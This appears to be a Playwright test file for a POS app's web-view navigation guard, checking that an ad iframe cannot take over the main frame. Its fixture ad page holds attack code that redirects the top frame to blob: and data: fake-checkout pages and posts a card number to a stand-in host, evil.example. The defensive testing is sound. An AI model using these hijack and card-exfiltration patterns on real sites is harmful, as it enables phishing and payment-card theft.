// Attacks on the main frame, run in a real browser engine: the top-level page stands for the web
// view's main frame, and the app's side is played here with the app's own code. Main-frame GETs
// that the page starts go to the navigation policy before they leave (as shouldOverrideUrlLoading
// asks it; a POST is never asked, as on Android); every document the main frame commits goes
// through the guard, which stops one the policy does not admit and steps back.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import type { Browser, BrowserContext, Page } from 'playwright-core';

import { GuardiaDocumento } from '../src/platform/web/guardia';
import { decidirNavegacion, documentoAdmitido } from '../src/pos/navegacion';
import { abrirNavegador } from './chromium';

const BASE = 'https://sorvelia.com';
const POS = `${BASE}/pos/`;
const ANUNCIO = 'https://anuncios.example.net/marco/';
const AJENO = 'https://evil.example/robo';

let navegador: Browser;
before(async () => {
  navegador = await abrirNavegador();
});
after(async () => {
  await navegador?.close();
});

/** The ad's page: each button is one attack, started by a tap inside the ad. */
const PAGINA_ANUNCIO = `<!doctype html><meta charset="utf-8">
<button id="blob">blob</button> <button id="datos">data</button>
<form id="post" method="post" action="${AJENO}" target="_top">
<input name="tarjeta" value="4111"><button id="enviar">post</button></form>
<script>
  var falsa = '<h1 id="falsa">Caja falsa</h1>';
  document.getElementById('blob').onclick = function () {
    top.location = URL.createObjectURL(new Blob([falsa], { type: 'text/html' }));
  };
  document.getElementById('datos').onclick = function () {
    top.location = 'data:text/html,' + encodeURIComponent(falsa);
  };
</script>`;

interface Caja {
  contexto: BrowserContext;
  pagina: Page;
  /** Addresses the policy handed to an outside app. */
  fuera: string[];
  /** Documents the guard refused, in order. */
  rechazados: string[];
  /** Requests that reached another host than the service's and the ad's. */
  ajenos: string[];
  /** Waits until the main frame shows the service's POS page again, with nothing in between. */
  enElPos(): Promise<void>;
}

async function abrirCaja(): Promise<Caja> {
  const contexto = await navegador.newContext();
  const fuera: string[] = [];
  const rechazados: string[] = [];
  const ajenos: string[] = [];
  let pagina: Page;
  // Navigations the app itself starts (the first load, goBack) are never asked about.
  let propias = 0;
  await contexto.route('**/*', async (ruta) => {
    const pedido = ruta.request();
    const url = pedido.url();
    const principal = pedido.isNavigationRequest() && pedido.frame() === pagina.mainFrame();
    if (principal && pedido.method() === 'GET' && propias === 0) {
      if (decidirNavegacion(url, BASE, (u) => fuera.push(u)) === 'prevent')
        return ruta.abort('aborted');
    }
    if (url === POS) {
      return ruta.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><p id="pos">POS</p><iframe id="anuncio" src="${ANUNCIO}"></iframe>`,
      });
    }
    if (url === ANUNCIO) {
      return ruta.fulfill({ contentType: 'text/html; charset=utf-8', body: PAGINA_ANUNCIO });
    }
    ajenos.push(`${pedido.method()} ${url}`);
    return ruta.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: '<!doctype html><h1 id="falsa">Caja falsa</h1>',
    });
  });
  pagina = await contexto.newPage();
  const guardia = new GuardiaDocumento();
  let documentos = 0;
  pagina.on('framenavigated', (marco) => {
    if (marco !== pagina.mainFrame()) return;
    documentos++;
    guardia.inicio(
      { url: marco.url(), loading: true, canGoBack: documentos > 1 },
      {
        admite: (url, primero) => documentoAdmitido(url, BASE, primero),
        inicial: POS,
        acciones: {
          detener: () => void pagina.evaluate('window.stop()').catch(() => {}),
          atras: () => {
            propias++;
            void pagina
              .goBack()
              .catch(() => {})
              .finally(() => propias--);
          },
          restaurar: (url) => {
            propias++;
            void pagina.goto(url).finally(() => propias--);
          },
          avisar: (url) => rechazados.push(url),
        },
      },
    );
  });
  propias++;
  await pagina.goto(POS);
  propias--;
  const enElPos = async () => {
    for (let i = 0; i < 100 && (pagina.url() !== POS || propias > 0); i++) {
      await pagina.waitForTimeout(20);
    }
    await pagina.locator('#pos').waitFor();
    assert.equal(pagina.url(), POS);
  };
  return { contexto, pagina, fuera, rechazados, ajenos, enElPos };
}

const anuncio = (p: Page) => p.frames().find((f) => f.url() === ANUNCIO)!;

describe('the main frame ends on the service page', () => {
  it('when an ad frame sends the top to a blob: of its own on a tap', async () => {
    const caja = await abrirCaja();
    await anuncio(caja.pagina).waitForSelector('#blob');
    await anuncio(caja.pagina).click('#blob');
    await caja.pagina.waitForTimeout(300);
    await caja.enElPos();
    // Playwright cannot hold a blob: navigation before it leaves: the guard caught its commit.
    assert.equal(caja.rechazados.length, 1);
    assert.match(caja.rechazados[0], /^blob:https:\/\/anuncios\.example\.net\//);
    assert.deepEqual(caja.fuera, []);
    await caja.contexto.close();
  });

  it('when an ad frame sends the top to a data: page on a tap', async () => {
    const caja = await abrirCaja();
    await anuncio(caja.pagina).waitForSelector('#datos');
    await anuncio(caja.pagina).click('#datos');
    await caja.pagina.waitForTimeout(300);
    await caja.enElPos();
    // Chromium itself refuses a top-level data: navigation started by a page; the policy and the
    // guard would refuse it all the same.
    assert.ok(
      caja.rechazados.every((u) => u.startsWith('data:')),
      caja.rechazados.join(),
    );
    assert.deepEqual(caja.fuera, []);
    await caja.contexto.close();
  });

  it('when an ad frame posts a form to another site aimed at _top', async () => {
    const caja = await abrirCaja();
    await anuncio(caja.pagina).waitForSelector('#enviar');
    await anuncio(caja.pagina).click('#enviar');
    await caja.pagina.waitForTimeout(300);
    await caja.enElPos();
    // The POST reached the foreign site (nothing asks before a POST leaves, on Android either),
    // but its answer did not stay in the main frame.
    assert.deepEqual(caja.ajenos, [`POST ${AJENO}`]);
    assert.deepEqual(caja.rechazados, [AJENO]);
    assert.equal(await caja.pagina.locator('#falsa').count(), 0);
    await caja.contexto.close();
  });

  it('and a foreign link of the page itself goes outside instead of in', async () => {
    const caja = await abrirCaja();
    await caja.pagina.evaluate(`location.href = ${JSON.stringify(AJENO)}`);
    await caja.pagina.waitForTimeout(300);
    await caja.enElPos();
    assert.deepEqual(caja.fuera, [AJENO]);
    assert.deepEqual(caja.ajenos, []);
    assert.deepEqual(caja.rechazados, []);
    await caja.contexto.close();
  });
});
